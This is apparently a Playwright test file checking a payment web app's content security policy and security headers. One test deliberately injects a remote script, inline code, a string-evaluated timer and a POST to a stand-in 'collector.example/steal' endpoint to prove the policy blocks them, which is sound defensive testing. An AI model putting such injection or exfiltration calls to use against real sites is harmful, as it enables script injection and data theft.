/*
 * Checks that the app works under its content security policy and that the policy really refuses
 * what it should. `watchViolations` collects reports into one array while a test drives the app;
 * the first two tests expect it to stay empty, and the third provokes violations to prove that the
 * collecting works. The last test reads the response headers directly, without a browser page.
 */
import { expect, test, type BrowserContext, type ConsoleMessage, type Page } from '@playwright/test';
import { currentPage, signIn } from '../support/app';
import { addCard, issueTicket } from '../support/road';
import { withBarcodeCamera } from '../support/camera';

/**
 * Every content-security-policy violation of the context's pages (popups included) and service
 * workers, as the violation events and the browser's console report them.
 */
async function watchViolations(context: BrowserContext): Promise<string[]> {
  // Returned at once and filled later, so callers keep the same array and read it at the end of
  // the road.
  const seen: string[] = [];
  // Bindings and init scripts reach documents loaded after they are added, so this function has to
  // run before the first navigation. Being set on the context, they cover popups as well.
  await context.exposeBinding('zbViolation', (_source, text: string) => void seen.push(text));
  await context.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { zbViolation: (text: string) => void }).zbViolation;
      void report(`${event.effectiveDirective} refused ${event.blockedURI || 'inline code'} in ${event.documentURI}`);
    });
  });
  const onConsole = (message: ConsoleMessage) => {
    if (/content security policy/i.test(message.text())) seen.push(`console: ${message.text()}`);
  };
  context.on('console', onConsole);
  // A worker has no `document` and so never runs the init script; its console is the only channel
  // that reports its violations.
  context.on('serviceworker', (worker) => worker.on('console', onConsole));
  return seen;
}

async function openHistory(page: Page) {
  await currentPage(page).getByRole('button', { name: 'Abrir o menu' }).click();
  const menu = page.locator('ion-menu');
  await expect(menu.getByText('Serviços')).toBeVisible();
  await menu.locator('ion-item', { hasText: 'Transações' }).click();
  await expect(page).toHaveURL(/\/app\/pastpay$/);
}

test.describe('content security policy', () => {
  test('the whole road runs under it without a violation: sign-in, malls, a scanned ticket, quote, cards, the add-card dialog, history', async ({
    request,
  }) => {
    // Issued before the browser starts, because the camera's picture is made from the ticket's
    // number.
    const ticket = await issueTicket(request, 1, 95);
    // The fake camera shows the ticket, so that the scanner's WebAssembly runs under the policy.
    await withBarcodeCamera({ bcid: 'code128', text: ticket }, async (context) => {
      // Before the page exists, so that its very first load is already watched.
      const violations = await watchViolations(context);
      const page = await context.newPage();

      await signIn(page);
      await expect(page).toHaveURL(/\/mainh\/shops$/);
      await currentPage(page).getByRole('button', { name: 'Shopping Solvane' }).click();
      await expect(page).toHaveURL(/\/app\/ticket$/);
      await currentPage(page).getByRole('button', { name: 'Escanear o ticket' }).click();
      // The number can only come from the scanner, as nothing is typed here. Starting the camera
      // and decoding get up to 20 seconds.
      await expect(currentPage(page).getByLabel('Número do ticket')).toHaveValue(ticket, { timeout: 20_000 });
      await currentPage(page).getByRole('button', { name: 'Enviar' }).click();
      await expect(page).toHaveURL(/\/app\/statement$/);
      await expect(currentPage(page).getByRole('region', { name: 'Orçamento' })).toContainText(ticket);
      await currentPage(page).getByRole('button', { name: 'Efetuar Pagamento' }).click();
      await expect(page).toHaveURL(/\/app\/payment$/);
      await addCard(page, 'MASTERCARD', '5412880100000997');
      await openHistory(page);
      // The service worker, too, installed under its policy (it precaches the whole build).
      await page.evaluate(() => navigator.serviceWorker.ready);

      expect(violations).toEqual([]);
    });
  });

  test('Facebook sign-in through the stand-in’s popup runs without a violation on either page', async ({
    context,
    page,
  }) => {
    // The popup belongs to the same context, so this one call watches both pages.
    const violations = await watchViolations(context);
    await page.goto('/login');
    const popup = page.waitForEvent('popup');
    await page.getByRole('button', { name: 'Entrar com o Facebook' }).click();
    const dialog = await popup;
    await dialog.getByRole('button', { name: /Ana Teste/ }).click();
    await expect(page).toHaveURL(/\/mainh\/shops$/);
    expect(violations).toEqual([]);
  });

  test('scripts from elsewhere, injected inline code, string timers and unknown hosts are refused and reported', async ({
    context,
    page,
  }) => {
    const violations = await watchViolations(context);
    await page.goto('/login');
    await expect(page.getByLabel('Email')).toBeVisible();
    // Four attempts, each of a different kind. The returned value tells whether the request to the
    // unknown host got through; a refusal by the policy makes `fetch` reject, which gives false.
    const connected = await page.evaluate(async () => {
      const remote = document.createElement('script');
      remote.src = 'https://scripts.example/x.js';
      document.head.append(remote);
      const inline = document.createElement('script');
      inline.textContent = 'window.zbInjected = true';
      document.head.append(inline);
      // A timer given as text is code evaluated from a string.
      (setTimeout as unknown as (code: string, ms: number) => void)('window.zbTimer = true', 0);
      try {
        await fetch('https://collector.example/steal', { method: 'POST', body: 'x' });
        return true;
      } catch {
        return false;
      }
    });
    expect(connected).toBe(false);
    // Reports arrive after the action that caused them, hence the polling. The list is sorted
    // because their order is not fixed; 'script-src ' comes before 'script-src-elem' as a space
    // sorts ahead of a hyphen.
    await expect
      .poll(() => violations.filter((text) => !text.startsWith('console:')).sort())
      .toEqual([
        expect.stringMatching(/^connect-src refused https:\/\/collector\.example\/steal/),
        expect.stringMatching(/^script-src refused eval/),
        expect.stringMatching(/^script-src-elem refused https:\/\/scripts\.example\/x\.js/),
        expect.stringMatching(/^script-src-elem refused inline/),
      ]);
    // The console channel, the one that also hears the service worker, reports them as well.
    expect(violations.filter((text) => text.startsWith('console:')).length).toBeGreaterThanOrEqual(4);
    // A report alone would not prove a refusal: had the inline script or the timer run, one of
    // these globals would exist.
    expect(await page.evaluate(() => 'zbInjected' in window || 'zbTimer' in window)).toBe(false);
  });

  test('the app’s answers carry the policy headers and come compressed; HSTS stays off outside production', async ({
    request,
  }) => {
    const page = await request.get('/login');
    expect(page.status()).toBe(200);
    const headers = page.headers();
    // The directive must consist of these two sources and optional sha256 hashes up to the next
    // semicolon, so an added host or 'unsafe-inline' fails the match.
    expect(headers['content-security-policy']).toMatch(
      /(^|; )script-src 'self' 'wasm-unsafe-eval'( 'sha256-[^']+')*(;|$)/,
    );
    expect(headers['content-security-policy']).toMatch(/(^|; )frame-ancestors 'none'(;|$)/);
    expect(headers).toMatchObject({
      'cross-origin-opener-policy': 'same-origin-allow-popups',
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'no-referrer',
      'cache-control': 'no-cache',
    });
    expect(headers['strict-transport-security']).toBeUndefined();

    // The bundle's address is taken from the page itself, so the test does not depend on the
    // file's name.
    const script = (await page.text()).match(/<script type="module"[^>]* src="([^"]+)"/)?.[1];
    expect(script).toBeTruthy();
    const bundle = await request.get(script ?? '', { headers: { 'accept-encoding': 'gzip, deflate, br' } });
    expect(bundle.headers()['content-encoding']).toBe('br');

    // Without a sign-in the API answers 401, and that answer carries neither compression nor the
    // page's policy, even though the request accepts both encodings used for the bundle.
    const api = await request.get('/api/establishment/list', { headers: { 'accept-encoding': 'gzip, deflate, br' } });
    expect(api.status()).toBe(401);
    expect(api.headers()['content-encoding']).toBeUndefined();
    expect(api.headers()['content-security-policy']).toBeUndefined();
  });
});
